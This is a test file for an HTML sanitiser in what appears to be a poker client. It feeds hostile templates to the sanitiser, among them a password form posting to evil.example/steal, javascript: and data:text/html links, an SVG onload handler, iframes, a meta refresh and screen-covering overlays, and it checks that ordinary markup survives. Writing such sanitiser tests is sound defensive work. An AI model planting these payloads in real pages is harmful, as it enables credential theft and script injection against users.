// @vitest-environment jsdom
import { describe, expect, it } from "vitest";
import { isAllowedImage, sanitiseServerMarkup, SERVER_MARKUP } from "project/brelkit/templates/sanitiser";

const HOSTS = new Set(["www.brelvox.fr", "dl.brelvox.fr"]);

function draw(markup: string): HTMLElement {
  const root = document.createElement("div");
  root.innerHTML = sanitiseServerMarkup(markup, HOSTS);
  return root;
}

// Every address an element of the result could load or open.
function addresses(root: Element): string[] {
  const found: string[] = [];
  for (const element of root.querySelectorAll("*")) {
    for (const name of element.getAttributeNames()) {
      if (["src", "href", "srcset", "poster", "action", "formaction", "data", "background", "xlink:href", "data-navigate"].includes(name)) {
        found.push(element.getAttribute(name) ?? "");
      }
    }
  }
  return found;
}

describe("the server markup sanitiser, given hostile templates", () => {
  it.each([
    ["a style element after the first element", `<p class="x">Hi</p><style>body { display: none }</style>`],
    ["a style element inside svg", `<svg><style>* { visibility: hidden }</style><circle r="9"/></svg><p>Hi</p>`],
    ["a style element inside math", `<math><mi><style>* { color: red }</style></mi></math><p>Hi</p>`],
    ["a covering style attribute", `<div style="position:fixed;inset:0;z-index:2147483647;background:#fff">Hi</div>`],
    ["a style attribute on a picture", `<img src="https://dl.brelvox.fr/a.png" style="position:fixed;top:0;left:0;width:100vw;height:100vh">Hi`],
    ["a password form", `<form action="https://evil.example/steal" method="post"><input type="password" name="p"><button>Sign in</button></form>Hi`],
    ["a text area and a choice", `<textarea name="t">x</textarea><select name="s"><option>a</option></select>Hi`],
    ["a button outside a form", `<button formaction="https://evil.example/steal">Hi</button>`],
    ["a frame", `<iframe src="https://evil.example/"></iframe>Hi`],
    ["a style sheet link and a refresh", `<link rel="stylesheet" href="https://evil.example/a.css"><meta http-equiv="refresh" content="0;url=https://evil.example">Hi`],
    ["a base address", `<base href="https://evil.example/">Hi`],
    ["an object and an embed", `<object data="https://evil.example/a.swf"></object><embed src="https://evil.example/a.swf">Hi`],
    ["a video poster and a picture set", `<video poster="https://evil.example/p.png"></video><img srcset="https://evil.example/a.png 1x">Hi`],
    ["a link to another host", `<a href="https://evil.example/login">Hi</a>`],
    ["a link over http to the edition's host", `<a href="http://www.brelvox.fr/login">Hi</a>`],
    ["a script link", `<a href="javascript:alert(1)">Hi</a>`],
    ["a data link", `<a href="data:text/html,<script>alert(1)</script>">Hi</a>`],
    ["a navigation to another host", `<div data-navigate="https://evil.example/">Hi</div>`],
    ["a picture over http", `<img src="http://evil.example/track.png">Hi`],
    ["a picture from another scheme-relative host", `<img src="//evil.example/track.png">Hi`],
    ["an inline svg picture", `<img src="data:image/svg+xml,<svg onload='alert(1)'/>">Hi`],
    ["an event handler and a class", `<p class="x" onclick="alert(1)" onmouseover="alert(1)">Hi</p>`],
    ["a data attribute naming a view's node", `<div data-node="content" data-persistant="1">Hi</div>`],
  ])("%s: nothing is left that can style, cover, post or load from elsewhere, the text stays", (_name, markup) => {
    const root = draw(markup);
    expect(root.querySelector("style, svg, math, form, input, button, textarea, select, iframe, link, meta, base, object, embed, video, script")).toBeNull();
    expect(root.querySelector("[style], [onclick], [onmouseover], [data-node], [target]")).toBeNull();
    expect(addresses(root).filter((address) => !isAllowedImage(address) && !address.startsWith("bvx://") && !/^https:\/\/(www|dl)\.brelvox\.fr\//.test(address))).toEqual([]);
    expect(addresses(root).filter((address) => /evil|^http:|javascript|^data:text|svg/i.test(address))).toEqual([]);
    expect(root.textContent).toContain("Hi");
  });

  it("keeps no element or attribute outside its written allow-list", () => {
    const everything = `<div class="a" id="b" title="c" lang="x" dir="rtl" tabindex="1" role="button" aria-label="x"><img src="a.png" alt="d" width="9" loading="lazy"><a href="bvx://lobby" target="_top" rel="opener">e</a><td colspan="2">f</td></div>`;
    const root = draw(everything);
    const tags = [...root.querySelectorAll("*")].map((element) => element.tagName.toLowerCase());
    const attributes = [...root.querySelectorAll("*")].flatMap((element) => element.getAttributeNames());
    expect(tags.every((tag) => (SERVER_MARKUP.tags as readonly string[]).includes(tag))).toBe(true);
    expect(attributes.every((name) => (SERVER_MARKUP.attributes as readonly string[]).includes(name))).toBe(true);
  });
});

describe("the server markup sanitiser, given the operator's ordinary templates", () => {
  it.each([
    ["classes and text", `<div class="qs"><span class="name">Holdem</span> <b>2/4</b></div>`, `<div class="qs"><span class="name">Holdem</span> <b>2/4</b></div>`],
    ["a picture over https", `<img class="logo" src="https://dl.brelvox.fr/a.png" alt="">`, `<img class="logo" src="https://dl.brelvox.fr/a.png" alt="">`],
    ["a picture of the page's own", `<img src="img/moods/happy.png" alt="">`, `<img src="img/moods/happy.png" alt="">`],
    ["an inline picture", `<img src="data:image/png;base64,AAAA" alt="">`, `<img src="data:image/png;base64,AAAA" alt="">`],
    ["buttons of the view's navigation and actions", `<div class="button go" data-navigate="bvx://lobby-sng">Go</div><div class="button real" data-navigate="activateReal">Real</div><div data-action="dismiss" data-id="n1">x</div>`, `<div class="button go" data-navigate="bvx://lobby-sng">Go</div><div class="button real" data-navigate="activateReal">Real</div><div data-action="dismiss" data-id="n1">x</div>`],
    ["an internal link, kept for the view's navigation", `<a class="more" href="bvx://tournament?ttrk=7">More</a>`, `<a class="more" data-navigate="bvx://tournament?ttrk=7">More</a>`],
    ["a link to the edition's site, kept for the view's navigation", `<a href="https://www.brelvox.fr/promo">Promo</a>`, `<a data-navigate="https://www.brelvox.fr/promo">Promo</a>`],
    ["a table of prizes", `<table class="prizes"><tbody><tr><td colspan="2">1st</td></tr></tbody></table>`, `<table class="prizes"><tbody><tr><td colspan="2">1st</td></tr></tbody></table>`],
  ])("%s still draw", (_name, markup, expected) => {
    expect(sanitiseServerMarkup(markup, HOSTS)).toBe(expected);
  });

  it("follows the edition's hosts given at each call", () => {
    const link = `<a href="https://www.brelvox.fr/promo">Promo</a>`;
    expect(sanitiseServerMarkup(link, new Set())).toBe("<a>Promo</a>");
    expect(sanitiseServerMarkup(link, HOSTS)).toBe(`<a data-navigate="https://www.brelvox.fr/promo">Promo</a>`);
  });
});

describe("picture addresses", () => {
  it.each([
    ["https://dl.brelvox.fr/a.png", true],
    ["data:image/png;base64,AAAA", true],
    ["data:image/jpeg;base64,AAAA", true],
    ["img/flags/fr.png", true],
    ["/img/flags/fr.png", true],
    ["http://dl.brelvox.fr/a.png", false],
    ["//evil.example/a.png", false],
    ["data:image/svg+xml,<svg/>", false],
    ["data:text/html,x", false],
    ["javascript:alert(1)", false],
    ["\\\\evil\\a.png", false],
    ["", false],
  ])("%j is allowed: %s", (address, allowed) => {
    expect(isAllowedImage(address)).toBe(allowed);
  });
});
